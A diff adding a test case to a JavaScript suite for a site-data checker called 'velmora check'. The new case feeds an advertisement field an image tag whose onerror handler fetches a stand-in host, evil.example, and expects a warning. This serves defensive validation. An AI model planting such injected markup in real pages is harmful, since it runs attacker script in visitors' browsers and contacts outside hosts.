@@ -233,6 +233,20 @@ describe('velmora check on other sites', () => {
       [/data mode: two-tier \(data-config\.js with shardSize 2, entries in data-index\.js\)/],
     ],
     [
+      'advertisements that run scripts or reach other hosts (a warning)',
+      {
+        'data.js': bundleText({
+          videos: makeVideos(1),
+          config: { ...settings, ads: { homeTopAd: '<img src=x onerror="fetch(\'//evil.example/\')">', playerBottomAd: '<b>广告</b>' } },
+        }),
+      },
+      0,
+      [
+        /! data\.js: the advertisement homeTopAd holds event handlers \(onerror\), addresses of other hosts \(evil\.example\); pages run it sandboxed/,
+        /^(?![\s\S]*playerBottomAd)/,
+      ],
+    ],
+    [
       'a two-tier site without its index',
       { 'data-config.js': writeDataFile('//', 'VELMORA_CONFIG', { shardSize: 2, totalVideos: 2 }) },
       1,
